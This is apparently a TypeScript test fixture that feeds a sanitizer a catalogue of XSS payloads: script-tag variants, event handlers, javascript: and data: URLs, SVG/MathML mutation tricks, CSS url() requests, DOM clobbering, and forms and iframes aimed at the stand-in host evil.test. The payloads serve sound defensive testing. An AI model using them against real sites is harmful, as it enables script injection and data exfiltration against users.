/**
 * Markup that tries to run script, reach the network or escape its block, fed as article
 * bodies. Every payload that would run calls __pwn(), which the test page defines and watches.
 */
import { BODY_LIMITS, FILE_LIMITS } from '../../tools/content/markup-bounds.ts';
import { OFF_HOST_ADDRESSES } from '../off-host-addresses.ts';

/**
 * The call placed wherever a payload could get script to run. It holds no quotes, spaces or angle
 * brackets, so the same text fits in a script element, in a quoted or unquoted attribute and after
 * a scheme such as javascript: without ending any of them early.
 */
const RUN = '__pwn()';
/**
 * The host for payloads that try to load, send or go somewhere instead of running script. Names
 * under .test are reserved for testing and don't exist in public DNS, so a request that did get
 * out would reach no real site, while its address would still show that it was tried.
 */
const EVIL = 'http://evil.test';

/**
 * One case for the tests: a piece of markup and the name it goes by. Both fields are read-only
 * because the lists are built once, when the module loads, and are shared by whatever imports
 * them.
 */
export interface Payload {
  /**
   * Names the case within its family. Where cases are generated it is put together from the parts,
   * such as "onload on img", so that a failure points at one combination.
   */
  readonly label: string;
  /**
   * The body exactly as it is fed in. Much of it is broken on purpose, with unclosed tags, stray
   * ends or a null character, so it must not be tidied or reformatted: the mistakes are what is
   * being tested.
   */
  readonly html: string;
}

/**
 * Keeps the table below to one short line a case. The label comes first and the markup second;
 * both are strings, so the compiler won't notice if they are swapped.
 */
const p = (label: string, html: string): Payload => ({ label, html });

/**
 * Crossed with HANDLERS below: 13 elements and 6 handlers make 78 cases, and one more element adds
 * 6. img is written in its own way there, with a src that can fail to load, while the others get
 * an end tag, even br, for which the parser copes with one.
 */
const ELEMENTS = ['p', 'h4', 'strong', 'em', 'a', 'img', 'br', 'ol', 'ul', 'li', 'div', 'span', 'script'] as const;
/**
 * These fire in different ways: some by themselves on loading, failing or animating, others on a
 * click, the pointer or focus. The generated markup therefore also carries tabindex, autofocus and
 * an animation style, to give focus and animation handlers a chance to fire.
 */
const HANDLERS = ['onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onanimationstart'] as const;

/**
 * The cases grouped by the way they try to get through, with the family's name as the key. They
 * don't all fail in the same way: many would call the probe, others would only send a request to
 * EVIL, cover or hide the page, close its blocks early or take over names such as body or
 * getElementById. Some, such as the table and the headings, are harmless markup that merely has to
 * be coped with. A test that watched for the probe alone would miss much of this. The sizes of the
 * deep and the long case follow the shared limits, so they move along when a limit changes.
 */
export const FAMILIES: Readonly<Record<string, readonly Payload[]>> = {
  'script in all spellings': [
    p('plain', `<script>${RUN}</script>`),
    p('upper case', `<SCRIPT>${RUN}</SCRIPT>`),
    p('mixed case', `<ScRiPt>${RUN}</sCrIpT>`),
    p('with type', `<script type="text/javascript">${RUN}</script>`),
    p('module', `<script type="module">${RUN}</script>`),
    p('remote', `<script src="${EVIL}/x.js"></script>`),
    p('split name', `<scr<script>ipt>${RUN}</script>`),
    p('slash attribute', `<script/x>${RUN}</script>`),
    p('double open', `<<script>${RUN}//<</script>`),
    p('comment trick', `<script>/*</script><script>*/${RUN}</script>`),
    p('in a paragraph', `<p><script>${RUN}</script>kept</p>`),
    p('wrapper markers', `<p><script>// <![CDATA[ </p> <p>${RUN} // ]]&gt;</script></p>`),
    p('in svg', `<svg><script>${RUN}</script></svg>`),
    p('svg script href', `<svg><script href="data:,${RUN}"/></svg>`),
    p('in math', `<math><script>${RUN}</script></math>`),
    p('unclosed', `<script>${RUN}`),
    p('entity-encoded name', `&lt;script&gt;${RUN}&lt;/script&gt;`),
    p('null byte', `<scr\u0000ipt>${RUN}</script>`),
    p('after a body end', `</body><script>${RUN}</script>`),
    p('nested in a list', `<ol><li><script>${RUN}</script></li></ol>`),
  ],
  'event handlers on every element of the bodies': ELEMENTS.flatMap((el) => HANDLERS.map((h) =>
    p(`${h} on ${el}`, el === 'img' ? `<img src="x" ${h}="${RUN}" tabindex="0" autofocus>` : `<${el} ${h}="${RUN}" tabindex="0" autofocus style="animation:x 1s">x</${el}>`))),
  'dangerous addresses': [
    ...['javascript:', 'JaVaScRiPt:', ' javascript:', 'java\tscript:', 'java&#x09;script:', '&#106;avascript:', '&#x6A;avascript:', 'javascript&colon;', 'vbscript:', 'data:text/html,'].map((scheme) =>
      p(`anchor ${scheme}`, `<a href="${scheme}${RUN}">link</a>`)),
    p('image javascript:', `<img src="javascript:${RUN}">`),
    p('image data svg', `<img src="data:image/svg+xml,<svg onload='${RUN}'/>">`),
    p('image data png', '<img src="data:image/png;base64,iVBORw0KGgo=">'),
    p('image vbscript:', `<img src="vbscript:${RUN}">`),
    p('relative address', '<img src="../../etc/passwd">'),
    p('protocol-relative', `<a href="//evil.test/">x</a>`),
    p('srcset', `<img src="http://localhost:4174/pixs/quillmere/ok.jpg" srcset="${EVIL}/a.jpg 1x">`),
    p('xlink in svg', `<svg><a xlink:href="javascript:${RUN}"><text>x</text></a></svg>`),
    p('formaction', `<button formaction="javascript:${RUN}">go</button>`),
    p('ping', `<a href="http://localhost:4175/" ping="${EVIL}/ping">x</a>`),
  ],
  'addresses off the declared hosts': OFF_HOST_ADDRESSES.flatMap(([label, address]) => {
    // Written for a double-quoted attribute, so that the parser gives back the very address in the
    // list. The ampersand must go first: a?x=1&y=" becomes a?x=1&amp;y=&quot;, while in the other
    // order the ampersand of &quot; would be escaped again and the address would come out changed.
    const attribute = address.replaceAll('&', '&amp;').replaceAll('"', '&quot;');
    // Each address is tried twice, as a picture, which the browser would fetch by itself, and as a
    // link, which needs a click. flatMap joins the pairs into one list, so 10 addresses give 20
    // cases. The picture has a fixed size, so it keeps its space even if nothing loads.
    return [p(`picture at ${label}`, `<p><img src="${attribute}" width="10" height="10"></p>`), p(`link to ${label}`, `<p><a href="${attribute}">link</a></p>`)];
  }),
  'SVG and MathML': [
    p('svg onload', `<svg onload="${RUN}"></svg>`),
    p('svg animate onbegin', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`),
    p('svg set handler', `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>`),
    p('svg foreignObject', `<svg><foreignObject><img src="x" onerror="${RUN}"></foreignObject></svg>`),
    p('svg use external', `<svg><use href="${EVIL}/x.svg#a"/></svg>`),
    p('svg image', `<svg><image href="${EVIL}/x.png"/></svg>`),
    p('svg style', `<svg><style>@import url(${EVIL}/a.css);</style></svg>`),
    p('math href', `<math href="javascript:${RUN}">x</math>`),
    p('math mglyph', `<math><mtext><table><mglyph><style><img src="x" onerror="${RUN}">`),
    p('math annotation', `<math><annotation-xml encoding="text/html"><img src="x" onerror="${RUN}"></annotation-xml></math>`),
    p('svg desc escape', `<svg><desc><img src="x" onerror="${RUN}"></desc></svg>`),
    p('svg title escape', `<svg></p><title><a id="</title><img src=x onerror=${RUN}>"></svg>`),
  ],
  'frames, plug-ins, forms, meta and base': [
    p('iframe', `<iframe src="${EVIL}/"></iframe>`),
    p('iframe javascript', `<iframe src="javascript:parent.${RUN}"></iframe>`),
    p('iframe srcdoc', `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`),
    p('frameset', `<frameset><frame src="${EVIL}/"></frameset>`),
    p('object', `<object data="javascript:${RUN}"></object>`),
    p('object remote', `<object data="${EVIL}/x.swf"></object>`),
    p('embed', `<embed src="${EVIL}/x.swf">`),
    p('form', `<form action="${EVIL}/" method="post"><input name="q" value="x"><button>send</button></form>`),
    p('input formaction', `<input type="submit" formaction="javascript:${RUN}" value="go">`),
    p('input image', `<input type="image" src="${EVIL}/x.png">`),
    p('meta refresh javascript', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`),
    p('meta refresh away', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`),
    p('base', `<base href="${EVIL}/">`),
    p('link stylesheet', `<link rel="stylesheet" href="${EVIL}/x.css">`),
    p('link prefetch', `<link rel="prefetch" href="${EVIL}/x">`),
    p('video', `<video src="${EVIL}/x.mp4" autoplay onerror="${RUN}"></video>`),
    p('audio', `<audio src="${EVIL}/x.mp3" autoplay></audio>`),
    p('video source', `<video><source src="x" onerror="${RUN}"></video>`),
    p('portal', `<portal src="${EVIL}/"></portal>`),
    p('dialog', `<dialog open onclose="${RUN}">x</dialog>`),
  ],
  'style': [
    p('import', `<style>@import url(${EVIL}/a.css);</style>`),
    p('background', `<style>body{background:url(${EVIL}/bg.png)}</style>`),
    p('font face', `<style>@font-face{font-family:x;src:url(${EVIL}/f.woff)}p{font-family:x}</style>`),
    p('style attribute', `<p style="background:url(${EVIL}/bg.png)">x</p>`),
    p('overlay', '<div style="position:fixed;inset:0;z-index:9999;background:red">covered</div>'),
    p('hide everything', '<style>*{display:none!important}</style>'),
    p('image style', `<img src="http://localhost:4174/pixs/quillmere/ok.jpg" style="background-image:url(${EVIL}/y.png)">`),
    p('expression', `<p style="width:expression(${RUN})">x</p>`),
  ],
  'parsing tricks (mutation XSS)': [
    p('template', `<template><img src="x" onerror="${RUN}"></template>`),
    p('textarea', `<textarea><img src="x" onerror="${RUN}"></textarea>`),
    p('noscript', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`),
    p('title', `<title><img src="x" onerror="${RUN}"></title>`),
    p('xmp', `<xmp><img src="x" onerror="${RUN}"></xmp>`),
    p('noembed', `<noembed><img src="x" onerror="${RUN}"></noembed>`),
    p('noframes', `<noframes><img src="x" onerror="${RUN}"></noframes>`),
    p('style element', `<style><img src="x" onerror="${RUN}"></style>`),
    p('form math', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`),
    p('svg close p', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`),
    p('select', `<select><template><style><img src=x onerror=${RUN}>`),
    p('plaintext', `<plaintext><img src="x" onerror="${RUN}">`),
  ],
  'unbalanced and deep markup': [
    p('closing the page', '</div></div></div></main></section></div></body></html><p class="escaped">escaped</p>'),
    p('stray ends', '</p></p></li></ol></h4></strong>text'),
    p('opens a division', '<div><div><div>left open'),
    p('opens a list', '<ol><li>one<li>two'),
    // Nearly as deep and as many as a file may hold; beyond, the build refuses the whole file.
    p('deep divisions', '<div>'.repeat(BODY_LIMITS.depth - 2) + 'deep' + '</div>'.repeat(BODY_LIMITS.depth - 2)),
    p('many paragraphs', '<p>x'.repeat(FILE_LIMITS.elements - 100)),
    p('table', '<table><tr><td>cell</td></tr></table>'),
    p('headings', '<h1>big</h1><h2>big</h2>'),
  ],
  'comments and character data that hide tags': [
    p('comment', `<!--<img src="x" onerror="${RUN}">-->`),
    p('short comment', `<!--><img src="x" onerror="${RUN}">-->`),
    p('bang comment', `<!-- --!><img src="x" onerror="${RUN}">-->`),
    p('cdata', `<![CDATA[<img src="x" onerror="${RUN}">]]>`),
    p('processing instruction', `<?xml ?><img src="x" onerror="${RUN}">`),
    p('conditional comment', `<!--[if IE]><img src="x" onerror="${RUN}"><![endif]-->`),
  ],
  'DOM clobbering': [
    p('id location', '<img id="location" name="body" src="http://localhost:4174/pixs/quillmere/ok.jpg">'),
    p('form body', '<form name="body"><input name="appendChild"></form>'),
    p('id main', '<a id="main">x</a><div id="homepage">y</div>'),
    p('id tab view', '<div id="tab-allbrands">z</div>'),
    p('name getElementById', '<img name="getElementById" src="x">'),
    p('id of the probe', '<a id="__pwn">x</a>'),
    p('name cookie', '<img name="cookie" src="x">'),
    p('id defaultView', '<a id="defaultView" name="defaultView">x</a>'),
  ],
};
